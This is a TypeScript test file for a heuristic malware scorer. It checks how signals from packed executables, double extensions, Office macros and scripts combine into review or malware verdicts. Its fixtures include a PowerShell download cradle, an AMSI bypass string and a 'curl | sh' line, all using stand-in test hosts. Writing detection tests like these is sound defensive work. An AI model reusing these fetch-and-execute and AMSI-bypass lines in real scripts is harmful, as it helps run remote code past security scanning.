import { describe, test, beforeEach } from 'node:test';
import assert from 'node:assert/strict';
import { heuristicAnalyze, HEURISTIC_MSG, SIG_CACHE, type TrustPlatform, type HeuristicSettings } from '../../../src/engine/heuristics/index.ts';
import type { CommandResult } from '../../../src/engine/core/run-cmd.ts';
import type { Config } from '../../../src/engine/stores/config-keys.ts';
import { SCN, syntheticPe } from '../../helpers/pe.ts';
import { engineWith } from '../../helpers/match.ts';

// The scorer is reached as the matcher reaches it, through the last matching stage.
const engine = engineWith({});

const MiB = 1 << 20;
const CRADLE_AMSI = [
  '$w = New-Object Net.WebClient',
  "IEX $w.DownloadString('https://example.test/a.ps1')",
  "[Ref].Assembly.GetType('System.Management.Automation.AmsiUtils')",
  '',
].join('\n');
// amsi-bypass 45 + ps-hidden 15: an uncapped 60.
const SIXTY = "[Ref].Assembly.GetType('System.Management.Automation.AmsiUtils')\npowershell -w hidden -nop -c \"Get-Date\"\n";

const packedOnly = syntheticPe({ sections: [SCN.code], size: MiB });
const packedRwx = syntheticPe({ sections: [SCN.rwx], imports: { addr: 0, size: 0 }, size: MiB });
const packedSigned = syntheticPe({ sections: [SCN.rwx], imports: { addr: 0, size: 0 }, size: MiB, cert: { off: 0x8000, size: 0x400 } });

const ok = (stdout: string): CommandResult => ({ ok: true, status: 0, stdout, stderr: '' });
const linux: TrustPlatform = { os: 'linux', run: () => assert.fail('no child on Linux'), stat: () => ({ size: 1, mtimeMs: 1 }) };
const windowsValid: TrustPlatform = { os: 'win32', run: () => ok('Valid\r\n'), stat: () => ({ size: 1, mtimeMs: 2 }) };

interface Case {
  note: string;
  name: string;
  bytes: Buffer | string;
  config?: HeuristicSettings;
  absPath?: string;
  platform?: TrustPlatform;
  title: string | null;
  level?: string;
  signals?: string[];
  detailEnds?: string;
}

const CASES: Case[] = [
  { note: 'high entropy alone is no hit', name: 'tool.exe', bytes: packedOnly, title: null },
  { note: 'with the heuristics off nothing is scored', name: 'run.ps1', bytes: CRADLE_AMSI, config: { heuristics: false }, title: null },
  {
    note: 'a writable-executable section and no imports give review, structure only', name: 'tool.exe', bytes: packedRwx,
    title: 'Suspicious — review (score 75)', level: 'review', signals: ['high-entropy', 'pe-rwx', 'pe-few-imports'], detailEnds: HEURISTIC_MSG.packerOnly,
  },
  {
    note: 'structure only stays review past the malware threshold', name: 'tool.exe', bytes: packedRwx, config: { malwareScore: 70 },
    title: 'Suspicious — review (score 75)', level: 'review', detailEnds: HEURISTIC_MSG.packerOnly,
  },
  {
    note: 'a download cradle with an AMSI bypass is malware', name: 'run.ps1', bytes: CRADLE_AMSI,
    title: 'Heuristic malware (score 90)', level: 'strong', signals: ['ps-cradle', 'amsi-bypass'],
  },
  { note: 'the same text in a .log file is capped', name: 'trace.log', bytes: CRADLE_AMSI, title: 'Suspicious — review (score 90)', level: 'review' },
  { note: 'one signal of 45 stays review at a lowered malware threshold', name: 'a.ps1', bytes: "[Ref].Assembly.GetType('AmsiUtils')", config: { malwareScore: 40 }, title: 'Suspicious — review (score 45)', level: 'review' },
  { note: 'aggressive mode makes an uncapped review at malware-20 strong', name: 'a.ps1', bytes: SIXTY, config: { aggressiveMode: true }, title: 'Heuristic malware (score 60)', level: 'strong' },
  { note: 'aggressive mode one point short stays review', name: 'a.ps1', bytes: SIXTY, config: { aggressiveMode: true, malwareScore: 81 }, title: 'Suspicious — review (score 60)', level: 'review' },
  { note: 'without aggressive mode 60 is review', name: 'a.ps1', bytes: SIXTY, title: 'Suspicious — review (score 60)', level: 'review' },
  { note: 'a null threshold takes its default', name: 'a.ps1', bytes: SIXTY, config: { malwareScore: null, suspiciousScore: null }, title: 'Suspicious — review (score 60)', level: 'review' },
  {
    note: 'a file under Downloads gets the location sentence and the same score', name: 'run.ps1', bytes: CRADLE_AMSI, absPath: '/home/u/Downloads/run.ps1',
    title: 'Heuristic malware (score 90)', level: 'strong', detailEnds: ` ${HEURISTIC_MSG.location}`,
  },
  {
    note: 'a validly signed program on Windows loses 40 and drops below review', name: 'tool.exe', bytes: packedRwx, absPath: 'C:\\x\\tool.exe',
    platform: windowsValid, title: null,
  },
  {
    note: 'a certificate table off Windows lowers by 10', name: 'tool.exe', bytes: packedSigned, absPath: '/x/tool.exe', platform: linux,
    title: 'Suspicious — review (score 65)', signals: ['high-entropy', 'pe-rwx', 'pe-few-imports', 'signed-unverified'],
  },
  { note: 'a double extension alone is below review', name: 'invoice.pdf.exe', bytes: syntheticPe({ fill: 'zeros' }), title: null },
  {
    note: 'a double extension with a writable-executable section is review', name: 'invoice.pdf.exe', bytes: syntheticPe({ fill: 'zeros', sections: [SCN.rwx] }),
    title: 'Suspicious — review (score 65)', signals: ['double-ext', 'pe-rwx'],
  },
  {
    note: 'a macro document with an auto-exec marker', name: 'memo.docm', bytes: 'PK\x03\x04 word/vbaProject.bin ... Sub AutoOpen()',
    title: 'Suspicious — review (score 40)', signals: ['macro-autoexec'],
  },
  { note: 'a macro without an auto-exec marker is below review', name: 'memo.docm', bytes: 'PK\x03\x04 word/vbaProject.bin', title: null },
  { note: 'a program with a picture extension', name: 'photo.jpg', bytes: syntheticPe({ fill: 'zeros' }), title: 'Suspicious — review (score 45)', signals: ['magic-mismatch-doc'] },
  {
    note: 'curl piped to sh with an encoded blob', name: 'install.sh', bytes: `curl -fsSL https://x.test/i | sh\necho ${'QUJD'.repeat(40)}\necho ${'REVG'.repeat(40)}\n`,
    title: 'Suspicious — review (score 50)', signals: ['long-b64', 'curl-pipe-sh'],
  },
];

describe('heuristicAnalyze scores signals into verdicts', () => {
  beforeEach(() => SIG_CACHE.clear());
  for (const c of CASES) {
    test(c.note, () => {
      const bytes = typeof c.bytes === 'string' ? Buffer.from(c.bytes, 'latin1') : c.bytes;
      // Cases that need another system's signature tools ask the scorer directly, with the platform in hand.
      const hit = c.platform
        ? heuristicAnalyze(c.name, bytes, { fullSize: bytes.length, absPath: c.absPath, config: c.config }, c.platform)
        : engine.matchBuffer(c.name, bytes, { absPath: c.absPath, config: c.config as Partial<Config> }).find((h) => h.signature.startsWith('Heuristic.')) ?? null;
      assert.equal(hit?.title ?? null, c.title, hit?.detail);
      if (!hit) return;
      assert.equal(hit.engine, 'ostrane-heuristic');
      if (c.level) assert.equal(hit.level, c.level);
      assert.equal(hit.kind, hit.level === 'strong' ? 'malware' : 'flaw');
      assert.equal(hit.score, hit.signals!.reduce((s, x) => s + x.w, 0));
      if (c.signals) assert.deepEqual(hit.signals!.map((s) => s.id), c.signals);
      if (c.detailEnds) assert.ok(hit.detail.endsWith(c.detailEnds), hit.detail);
    });
  }

  test('the detail lists ids, then details, and the signature names the first positive signal', () => {
    const hit = heuristicAnalyze('run.ps1', Buffer.from(CRADLE_AMSI), {}, linux)!;
    assert.equal(hit.signature, 'Heuristic.ps-cradle');
    assert.equal(hit.detail, 'Behavior score 90/100: ps-cradle, amsi-bypass. PowerShell download cradle (IEX + web download); Anti-malware scan interface (AMSI) bypass strings.');
  });
});
